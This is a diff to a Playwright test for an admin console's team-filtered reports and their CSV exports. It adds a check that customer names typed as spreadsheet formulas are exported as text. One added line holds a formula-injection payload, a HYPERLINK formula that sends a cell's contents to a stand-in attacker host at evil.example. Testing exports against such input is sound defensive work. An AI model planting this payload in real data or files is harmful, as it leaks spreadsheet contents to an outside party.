@@ -1,6 +1,7 @@
 import AxeBuilder from '@axe-core/playwright';
 import { DEMO_ADMIN_MOBILE, DEMO_LEADER_MOBILE, DEMO_MEMBER_MOBILES } from '../../server/db/demo';
-import { consoleSignIn, exportedCsv, shownRows } from '../console-helpers';
+import { REPORTS } from '../../server/routes/console/reports';
+import { asExported, consoleSignIn, exportedCsv, shownRows } from '../console-helpers';
 import { test, expect } from '../real-harness';
 import { signInOnScreen } from '../signin';
 
@@ -101,6 +102,26 @@ test('a leader sees only their team; every report is filtered and its CSV holds 
   await expect(page.getByRole('row', { name: /Rahul Verma/ })).toContainText('Omar Other');
   await page.getByRole('button', { name: 'Sign out' }).click();
 
+  // A member types customer names that a spreadsheet would run as formulas.
+  const login = await page.request.post(`${real.url}/b/omba/Serv_rovana_v1/login`, {
+    form: { mobile: DEMO_MEMBER_MOBILES[0], pass: real.demo.password },
+  });
+  const session = String((await login.json()).session_id);
+  const formulas = ['=HYPERLINK("https://evil.example/?d="&A1,"Details")', '-5 units'];
+  for (const companyname of formulas) {
+    const added = await page.request.post(`${real.url}/b/omba/Serv_rovana_v1/create_customer`, {
+      form: {
+        session,
+        companyname,
+        sector: 'Retail',
+        comp_email: 'a@b.example',
+        cont_person: 'Carl',
+        ctype: 'New',
+      },
+    });
+    expect(await added.json()).toMatchObject({ message: `Company ${companyname} added.` });
+  }
+
   await consoleSignIn(page, real.url, DEMO_LEADER_MOBILE, real.demo.password);
   await page.getByRole('link', { name: 'People' }).click();
   await expect(page.getByRole('cell', { name: 'Arjun Mehta', exact: true })).toBeVisible();
@@ -108,6 +129,8 @@ test('a leader sees only their team; every report is filtered and its CSV holds 
   await expect(page.getByRole('link', { name: 'Security log' })).toHaveCount(0);
 
   const from = new Date(Date.now() - 40 * 86_400_000).toISOString().slice(0, 10);
+  // The company's day may already be the browser's tomorrow.
+  const to = new Date(Date.now() + 2 * 86_400_000).toISOString().slice(0, 10);
   for (const report of [
     'attendance',
     'visits',
@@ -120,6 +143,7 @@ test('a leader sees only their team; every report is filtered and its CSV holds 
     await page.goto(`${real.url}/admin/#/reports/${report}`);
     await expect(page.locator('#report_table table')).toBeVisible();
     await page.locator('#filter_from').fill(from);
+    await page.locator('#filter_to').fill(to);
     // One page holds every filtered row, so the file can be compared with the table whole.
     await page.getByLabel('Rows per page').selectOption('200');
     await page.getByRole('button', { name: 'Show', exact: true }).click();
@@ -135,7 +159,14 @@ test('a leader sees only their team; every report is filtered and its CSV holds 
     expect(csv.name).toMatch(new RegExp(`^${report}-`));
     // The customers table starts with its choice boxes, which the file does not hold.
     const table = report === 'customers' ? shown.map((r) => r.slice(1)) : shown;
-    expect(csv.rows).toEqual(table);
+    expect(csv.rows).toEqual(asExported(table, REPORTS[report]!.columns));
+    if (report === 'customers') {
+      // The table shows the names as typed; the file keeps them text.
+      for (const name of formulas) {
+        expect(table.some((r) => r[0] === name)).toBe(true);
+        expect(csv.rows.some((r) => r[0] === `'${name}`)).toBe(true);
+      }
+    }
     if (report === 'attendance') await noSeriousViolations(page);
     if (report === 'evaluations')
       await expect(page.getByRole('heading', { name: 'Average score over time' })).toBeVisible();
@@ -149,12 +180,12 @@ test('a leader sees only their team; every report is filtered and its CSV holds 
   await expect(page.locator('#report_table caption')).toContainText(/of [1-9]/);
   const shown = await shownRows(page);
   expect(new Set(shown.slice(1).map((r) => r[1]))).toEqual(new Set(['Kavya Nair']));
-  expect((await exportedCsv(page)).rows).toEqual(shown);
+  expect((await exportedCsv(page)).rows).toEqual(asExported(shown, REPORTS.attendance!.columns));
 
   // A leader's request for the other team is refused by the service.
-  const session = await page.evaluate(() => sessionStorage.getItem('rovana.console.session'));
+  const consoleSession = await page.evaluate(() => sessionStorage.getItem('rovana.console.session'));
   const other = await page.request.post(`${real.url}/admin/api/reports/attendance`, {
-    headers: { authorization: `Bearer ${session}` },
+    headers: { authorization: `Bearer ${consoleSession}` },
     data: { team: '6' },
   });
   expect((await other.json()).status).toBe('error');
